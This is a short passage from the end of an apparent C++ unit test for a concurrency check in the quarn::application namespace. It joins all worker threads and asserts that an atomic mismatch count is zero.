    });
  }
  // All threads must be joined before the count is read and before the captured locals go out of
  // scope.
  for (auto& th : threads) th.join();
  EXPECT_EQ(mismatches.load(), 0);
}

}  // namespace
}  // namespace quarn::application
